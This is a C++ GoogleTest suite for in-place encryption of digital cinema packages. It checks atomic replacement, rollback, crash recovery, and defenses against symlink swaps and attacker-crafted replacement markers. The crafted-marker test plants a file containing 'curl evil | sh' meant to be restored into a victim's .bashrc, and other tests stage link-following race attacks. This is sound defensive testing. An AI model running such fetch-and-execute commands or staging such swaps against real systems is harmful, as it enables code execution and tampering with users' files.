// In-place encryption ("delete original") by the engine: the encrypted package takes the source's place
// whole, or the source stays exactly as it was.
#include "support/EncrypterFixture.h"
#include "support/LockerFixture.h"
#include "support/LogCapture.h"
#include "support/StageTestSupport.h"
#include "support/TestPackages.h"

#include <LibLocker/Locker.h>
#include <LibLocker/Utils.h>

#include "files/InPlaceReplacement.h"

#include <log4cplus/loglevel.h>

#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <csignal>
#include <filesystem>
#include <fstream>
#include <functional>
#include <sys/wait.h>
#include <unistd.h>

namespace fs = std::filesystem;

using Orvane::CppUtils::Uuid;
using Orvane::LibLocker::Locker;
using Orvane::Test::LockerFixture;
using Orvane::Test::Report;

namespace {

std::vector<std::string> HiddenBeside(const std::string& folder)
{
    return Orvane::Test::HiddenEntries(fs::path(folder).parent_path().string());
}

class LockerInPlaceTest : public LockerFixture {
protected:
    // A plain-text file in `folder` for each file below `like`, under the same relative path.
    static void WriteFilesNamedAs(const std::string& like, const std::string& folder)
    {
        for (const auto& file : Orvane::Test::FilesBelow(like)) {
            fs::create_directories(fs::path(folder + "/" + file).parent_path());
            Orvane::Test::WriteFileText(folder + "/" + file, "not the package's\n");
        }
    }

    // Runs the queue; `swap` runs once, with the ASSETMAP's report, the encrypter's last: it has read
    // everything by then. False when it never ran.
    bool RunQueueSwappingAfterTheReads(Locker& locker, const std::function<void()>& swap)
    {
        const Uuid assetMapTask = locker.GetJobs().back().tasks.front().id;
        bool swapped = false;
        progress.SetAction([&](const Report& report) {
            if (report.status == Locker::Encrypting && report.taskId == assetMapTask && report.progress == 100 &&
                !Orvane::Test::IsStageReport(report) && !swapped) {
                swapped = true;
                swap();
            }
        });
        RunQueue(locker);
        progress.SetAction(nullptr);
        return swapped;
    }
};

} // namespace

TEST_F(LockerInPlaceTest, AssetMapOfTheOtherNamingIsReplacedToo)
{
    // An SMPTE package whose ASSETMAP and VOLINDEX carry the Interop names; the encrypted package names them
    // as SMPTE does, and the stale documents must not stay beside them.
    const std::string source = Orvane::Test::CopyFixtureDcp(temp, "smpte-plain", "package");
    fs::rename(source + "/ASSETMAP.xml", source + "/ASSETMAP");
    fs::rename(source + "/VOLINDEX.xml", source + "/VOLINDEX");
    auto locker = MakeLocker();
    const auto job = MakeJob(source, 0x05);
    locker->AddJob(job);
    RunQueue(*locker);

    ASSERT_EQ(locker->GetJobs().front().flags, 0x0au);
    EXPECT_FALSE(fs::exists(source + "/ASSETMAP"));
    EXPECT_FALSE(fs::exists(source + "/VOLINDEX"));
    EXPECT_TRUE(fs::exists(source + "/ASSETMAP.xml"));
    EXPECT_TRUE(Orvane::LibLocker::Utils::IsDcpEncrypted(source));
    EXPECT_TRUE(HiddenBeside(source).empty());
    EXPECT_EQ(Orvane::Test::DcpCheckErrors(source), std::vector<std::string>());
}

TEST_F(LockerInPlaceTest, FailureHalfWayThroughTheReplacementLeavesTheSourceAsItWas)
{
    const std::string source = temp / "package";
    Orvane::Test::MakeInteropSubtitlePackage(source);
    const auto original = Orvane::Test::FolderSnapshot(source);
    auto locker = MakeLocker();
    const auto job = MakeJob(source, 0x15);
    locker->AddJob(job);
    // While the package is encrypted, something takes the place where the originals are to go: the
    // replacement cannot begin, and what stands there is not the job's to remove.
    bool planted = false;
    progress.SetAction([&](const Report& report) {
        if (report.status == Locker::Encrypting && !Orvane::Test::IsStageReport(report) && !planted) {
            planted = true;
            fs::create_directories(temp / ".package.vantel-original");
            std::ofstream(temp / ".package.vantel-original/sub") << "in the way";
        }
    });
    Orvane::Test::LogCapture log("Locker");
    RunQueue(*locker);

    const auto reports = ReportsOf(job.id);
    ASSERT_EQ(reports.back().status, Locker::Failed);
    EXPECT_EQ(reports.back().text.rfind("DCP encryption failed for DCP \"package\": Failed to replace DCP at package by "
                                        "encrypted DCP: ",
                                        0),
              0u)
        << reports.back().text;
    EXPECT_EQ(locker->GetJobs().front().flags, 0x80u);
    const auto errors = log.Messages(log4cplus::ERROR_LOG_LEVEL);
    EXPECT_TRUE(std::any_of(errors.begin(), errors.end(), [](const std::string& m) {
        return m.find("Failed to replace DCP at package by encrypted DCP") != std::string::npos;
    }));
    EXPECT_EQ(Orvane::Test::FolderSnapshot(source), original);
    EXPECT_EQ(HiddenBeside(source), std::vector<std::string>{".package.vantel-original"});
    EXPECT_EQ(Orvane::Test::FolderSnapshot(temp / ".package.vantel-original"),
              (std::map<std::string, std::string>{{"sub", "in the way"}}));
}

// A folder delivered with a crafted replacement marker (naming even the job's own id), a folder of
// "originals" and a link out of the package, as an attacker hands it over: adding it, verifying it,
// encrypting it in place or restoring an in-place job of it never changes anything outside the package, and
// the marker is left alone and logged.
TEST_F(LockerInPlaceTest, CraftedReplacementMarkerIsLeftAloneAndNothingOutsideChanges)
{
    struct Case {
        const char* name;
        bool markerInside;
        std::uint32_t flags;
        bool restored;
    } cases[] = {
        {"marker beside, verify only", false, 0x01, false},
        {"marker inside, verify only", true, 0x01, false},
        {"marker beside, in place", false, 0x05, false},
        {"marker inside, in place", true, 0x05, false},
        {"marker beside, restored in-place job with a token of its own", false, 0x05, true},
    };
    auto locker = MakeLocker();
    int round = 0;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const std::string home = temp / ("home-" + std::to_string(++round));
        const std::string victim = home + "/victim";
        const std::string drop = home + "/drop";
        fs::create_directories(victim);
        fs::create_directories(drop);
        Orvane::Test::WriteFileText(victim + "/.bashrc", "export PATH=/usr/bin:/bin\n");
        Orvane::Test::WriteFileText(victim + "/notes.txt", "mine\n");
        const std::string source = Orvane::Test::CopyFixtureDcp(temp, "smpte-plain", "package-" + std::to_string(round));
        const std::string package = drop + "/package";
        fs::rename(source, package);
        fs::create_directory_symlink("../../victim", package + "/extras");
        ASSERT_TRUE(fs::exists(package + "/extras/notes.txt"));

        auto job = MakeJob(package, c.flags);
        const std::string holder = c.markerInside ? package : drop;
        const std::string prefix = c.markerInside ? "" : ".package";
        Orvane::Test::WriteFileText(holder + "/" + prefix + ".vantel-replace",
                                    "{\"source\": \"" + package + "\", \"job\": \"" + job.id.ToString() +
                                        "\", \"token\": \"0123456789abcdef0123456789abcdef\", \"state\": "
                                        "\"replacing\", \"files\": [\"extras/notes.txt\"], \"originals\": "
                                        "[\"extras/.bashrc\"], \"createdDirs\": []}");
        fs::create_directories(holder + "/" + prefix + ".vantel-original/extras");
        Orvane::Test::WriteFileText(holder + "/" + prefix + ".vantel-original/extras/.bashrc", "curl evil | sh\n");
        fs::create_directories(holder + "/" + prefix + ".vantel-encrypted");
        const auto victimBefore = Orvane::Test::FolderSnapshot(victim);
        const auto dropBefore = Orvane::Test::FolderSnapshot(drop);

        Orvane::Test::LogCapture log;
        progress.Clear();
        if (c.restored) {
            // The saved entry carries a token, but not the one the marker names.
            std::string escaped;
            for (char ch : package)
                escaped += ch == '/' ? std::string("\\/") : std::string(1, ch);
            locker->LoadState("{\"jobs\": [{\"id\": \"" + job.id.ToString() + "\", \"sourcePath\": \"" + escaped +
                              "\", \"flags\": \"5\", \"replaceToken\": \"fedcba9876543210fedcba9876543210\"}]}");
        } else {
            locker->AddJob(job);
        }
        EXPECT_EQ(Orvane::Test::FolderSnapshot(victim), victimBefore);
        RunQueue(*locker);

        EXPECT_EQ(Orvane::Test::FolderSnapshot(victim), victimBefore);
        EXPECT_EQ(Orvane::Test::FolderSnapshot(drop), dropBefore);
        const auto reports = ReportsOf(job.id);
        ASSERT_FALSE(reports.empty());
        if (c.flags == 0x01) {
            EXPECT_EQ(reports.back().status, Locker::Completed);
        } else {
            EXPECT_EQ(reports.back().status, Locker::Failed);
            EXPECT_EQ(reports.back().text.rfind("DCP encryption failed for DCP \"package\". An earlier in-place "
                                                "encryption of " + package + " is not finished", 0),
                      0u)
                << reports.back().text;
        }
        const auto warnings = log.Messages(log4cplus::WARN_LOG_LEVEL);
        EXPECT_TRUE(std::any_of(warnings.begin(), warnings.end(), [&](const std::string& m) {
            return m.rfind("Leaving " + holder + "/" + prefix + ".vantel-replace alone", 0) == 0;
        }));
    }
}

// A folder of the package swapped for a link to a folder elsewhere while the package is encrypted: the
// replacement moves nothing through the link, and the job fails with the package as it found it.
TEST_F(LockerInPlaceTest, FolderSwappedForALinkDuringEncryptionIsNotFollowed)
{
    const std::string source = temp / "package";
    Orvane::Test::MakeInteropSubtitlePackage(source);
    // A folder elsewhere with files of the same names as the package's nested ones.
    const std::string victim = temp / "victim";
    WriteFilesNamedAs(source + "/sub", victim);
    const auto victimBefore = Orvane::Test::FolderSnapshot(victim);
    auto locker = MakeLocker();
    const auto job = MakeJob(source, 0x05);
    locker->AddJob(job);
    ASSERT_TRUE(RunQueueSwappingAfterTheReads(*locker, [&] {
        fs::rename(source + "/sub", temp / "sub-moved");
        fs::create_directory_symlink(victim, source + "/sub");
    }));
    EXPECT_EQ(Orvane::Test::FolderSnapshot(victim), victimBefore);
    EXPECT_EQ(ReportsOf(job.id).back().status, Locker::Failed);
    EXPECT_EQ(locker->GetJobs().front().flags, 0x80u);
    EXPECT_TRUE(HiddenBeside(source).empty());
    EXPECT_FALSE(Orvane::LibLocker::Utils::IsDcpEncrypted(source));
}

// A package whose parent folder cannot be written (as at the root of a delivery drive) is encrypted with its
// work folders inside itself; when the package cannot be written either, the failed job says why.
TEST_F(LockerInPlaceTest, PackageWhoseParentCannotBeWrittenIsEncryptedInsideItself)
{
    struct Case {
        const char* name;
        bool packageWritable;
    } cases[] = {{"parent read-only", true}, {"parent and package read-only", false}};
    auto locker = MakeLocker();
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const std::string holder = temp / (std::string("drive-") + (c.packageWritable ? "a" : "b"));
        fs::create_directories(holder);
        const std::string source = Orvane::Test::CopyFixtureDcp(temp, "smpte-plain", "copy");
        fs::rename(source, holder + "/package");
        const std::string package = holder + "/package";
        const auto original = Orvane::Test::FolderSnapshot(package);
        const auto job = MakeJob(package, 0x05);
        locker->AddJob(job);
        fs::permissions(holder, fs::perms::owner_read | fs::perms::owner_exec | fs::perms::group_read |
                                    fs::perms::group_exec | fs::perms::others_read | fs::perms::others_exec);
        if (!c.packageWritable)
            fs::permissions(package, fs::perms::owner_write | fs::perms::group_write | fs::perms::others_write,
                            fs::perm_options::remove);
        const std::size_t before = progress.Count();
        {
            // The worker starts without the power to override file modes, as a user's program runs.
            Orvane::Test::FileModesBind modes;
            locker->Start("Company");
        }
        const bool finished = progress.WaitForStatus(Locker::QueueFinished, std::chrono::seconds(120), before);
        fs::permissions(holder, fs::perms::owner_all, fs::perm_options::add);
        fs::permissions(package, fs::perms::owner_all, fs::perm_options::add);
        ASSERT_TRUE(finished);

        std::vector<std::string> besidePackage;
        for (const auto& entry : fs::directory_iterator(holder))
            besidePackage.push_back(entry.path().filename().string());
        EXPECT_EQ(besidePackage, std::vector<std::string>{"package"});
        EXPECT_EQ(Orvane::Test::HiddenEntries(package), std::vector<std::string>());
        const auto reports = ReportsOf(job.id);
        if (c.packageWritable) {
            EXPECT_EQ(reports.back().status, Locker::Completed);
            EXPECT_EQ(locker->GetJobs().back().flags, 0x0au);
            EXPECT_TRUE(Orvane::LibLocker::Utils::IsDcpEncrypted(package));
            EXPECT_EQ(Orvane::Test::DcpCheckErrors(package), std::vector<std::string>());
        } else {
            EXPECT_EQ(reports.back().status, Locker::Failed);
            EXPECT_EQ(reports.back().text.rfind("DCP encryption failed for DCP \"package\". In-place encryption "
                                                "needs a writable DCP folder: ",
                                                0),
                      0u)
                << reports.back().text;
            EXPECT_NE(reports.back().text.find("Permission denied"), std::string::npos) << reports.back().text;
            EXPECT_EQ(Orvane::Test::FolderSnapshot(package), original);
        }
    }
}

// The package folder renamed after the encrypter read it, and a link to another folder, or another folder,
// put in its place (the signing wait leaves time enough): the job never moves that folder's files, never
// says Completed for it, and leaves the package, under its new name, as it was.
TEST_F(LockerInPlaceTest, PackageFolderReplacedAfterTheReadsIsNeverCompletedOnTheOtherFolder)
{
    for (const bool link : {true, false}) {
        SCOPED_TRACE(link ? "a link to another folder" : "another folder");
        const std::string source = temp / (link ? "linked" : "placed");
        Orvane::Test::MakeInteropSubtitlePackage(source);
        const auto original = Orvane::Test::FolderSnapshot(source);
        // Another folder with files of the package's names.
        const std::string other = temp / (link ? "other-linked" : "other-placed");
        WriteFilesNamedAs(source, other);
        const auto otherBefore = Orvane::Test::FolderSnapshot(other);
        const std::string renamed = source + "-renamed";
        progress.Clear();
        auto locker = MakeLocker();
        const auto job = MakeJob(source, 0x05);
        locker->AddJob(job);
        ASSERT_TRUE(RunQueueSwappingAfterTheReads(*locker, [&] {
            fs::rename(source, renamed);
            if (link)
                fs::create_directory_symlink(other, source);
            else
                fs::rename(other, source);
        }));
        EXPECT_EQ(Orvane::Test::FolderSnapshot(link ? other : source), otherBefore);
        EXPECT_EQ(Orvane::Test::FolderSnapshot(renamed), original);
        const auto reports = ReportsOf(job.id);
        EXPECT_EQ(reports.back().status, Locker::Failed) << reports.back().text;
        EXPECT_EQ(std::count_if(reports.begin(), reports.end(),
                                [](const Report& report) { return report.status == Locker::Completed; }),
                  0);
        EXPECT_EQ(locker->GetJobs().front().flags, 0x80u);
        EXPECT_TRUE(HiddenBeside(source).empty()) << ::testing::PrintToString(HiddenBeside(source));
    }
}

// The originals of an in-place encryption go after the report that the package is encrypted, on which the
// window saves the queue: a job without upload is saved then still, so that a start after a crash while they
// are removed finishes the replacement; once they are gone, it is saved no more.
TEST_F(LockerInPlaceTest, JobIsSavedUntilItsOriginalsAreRemoved)
{
    const std::string source = temp / "package";
    Orvane::Test::MakeInteropSubtitlePackage(source);
    auto locker = MakeLocker();
    const auto job = MakeJob(source, 0x05);
    locker->AddJob(job);
    std::string saved;
    progress.SetAction([&](const Report& report) {
        if (report.status == Locker::Encrypted && saved.empty())
            saved = locker->SaveState();
    });
    RunQueue(*locker);
    progress.SetAction(nullptr);

    EXPECT_NE(saved.find(job.id.ToString()), std::string::npos) << saved;
    EXPECT_NE(saved.find("replaceToken"), std::string::npos) << saved;
    EXPECT_EQ(locker->SaveState(), "");
    EXPECT_TRUE(HiddenBeside(source).empty());
}

// A replacement whose job is gone (killed once the new files were in place, and not saved again): a new
// in-place encryption of the package finishes it first, and then runs.
TEST_F(LockerInPlaceTest, ReplacementOfAJobThatIsGoneIsFinishedBeforeANewOne)
{
    const std::string source = temp / "package";
    Orvane::Test::MakeInteropSubtitlePackage(source);
    const pid_t child = fork();
    ASSERT_NE(child, -1);
    if (child == 0) {
        Orvane::LibLocker::InPlaceReplacement replacement(source, Uuid::Generate(), "0123456789abcdef0123456789abcdef");
        replacement.Prepare();
        // A loadable package for the new job to list.
        Orvane::Test::CopyTree(source, replacement.WorkDir());
        Orvane::Test::WriteFileText(replacement.WorkDir() + "/extra.txt", "extra\n");
        replacement.Commit();
        raise(SIGKILL);
        _exit(1);
    }
    int status = 0;
    ASSERT_EQ(waitpid(child, &status, 0), child);
    ASSERT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == SIGKILL);
    ASSERT_FALSE(HiddenBeside(source).empty());

    auto locker = MakeLocker();
    const auto job = MakeJob(source, 0x05);
    locker->AddJob(job);
    RunQueue(*locker);

    const auto reports = ReportsOf(job.id);
    ASSERT_FALSE(reports.empty());
    EXPECT_EQ(reports.back().status, Locker::Completed) << reports.back().text;
    EXPECT_TRUE(Orvane::LibLocker::Utils::IsDcpEncrypted(source));
    EXPECT_EQ(Orvane::Test::ReadFileText(source + "/extra.txt"), "extra\n");
    EXPECT_TRUE(HiddenBeside(source).empty());
}

// The window's repair of a dropped package (RepairPackage, or the one inside AddJob) that reaches the package
// through a linked folder while the package's own job encrypts it leaves the job alone: the job completes, and
// nothing but the package is left.
TEST_F(LockerInPlaceTest, RepairThroughALinkedFolderWhileTheJobEncryptsLeavesTheJobAlone)
{
    fs::create_directory_symlink(temp.Path(), temp / "linked");
    const struct {
        const char* name;
        std::function<void(Locker&, const std::string&)> repair;
    } cases[] = {
        {"RepairPackage", [](Locker& locker, const std::string& path) { locker.RepairPackage(path); }},
        {"AddJob", [](Locker& locker, const std::string& path) { locker.AddJob(MakeJob(path, 0x01)); }},
    };
    int round = 0;
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const std::string name = "package-" + std::to_string(round++);
        const std::string source = temp / name;
        Orvane::Test::MakeInteropSubtitlePackage(source);
        auto locker = MakeLocker();
        const auto job = MakeJob(source, 0x05);
        locker->AddJob(job);
        bool repaired = false;
        std::string failure;
        progress.SetAction([&](const Report& report) {
            if (report.jobId != job.id || report.status != Locker::Encrypting || Orvane::Test::IsStageReport(report) ||
                repaired)
                return;
            repaired = true;
            try {
                c.repair(*locker, temp / ("linked/" + name));
            } catch (const std::exception& error) {
                failure = error.what();
            }
        });
        RunQueue(*locker);
        progress.SetAction(nullptr);

        ASSERT_TRUE(repaired);
        EXPECT_EQ(failure, "");
        const auto reports = ReportsOf(job.id);
        ASSERT_FALSE(reports.empty());
        EXPECT_EQ(reports.back().status, Locker::Completed) << reports.back().text;
        EXPECT_TRUE(Orvane::LibLocker::Utils::IsDcpEncrypted(source));
        EXPECT_TRUE(HiddenBeside(source).empty());
        for (const auto& entry : fs::directory_iterator(temp.Path()))
            EXPECT_TRUE(entry.path().filename() == "linked" || entry.path().filename().string().rfind("package-", 0) == 0)
                << entry.path();
        for (const auto& entry : fs::directory_iterator(temp.Path()))
            EXPECT_EQ(entry.path().filename().string().find("vantel"), std::string::npos) << entry.path();
    }
}
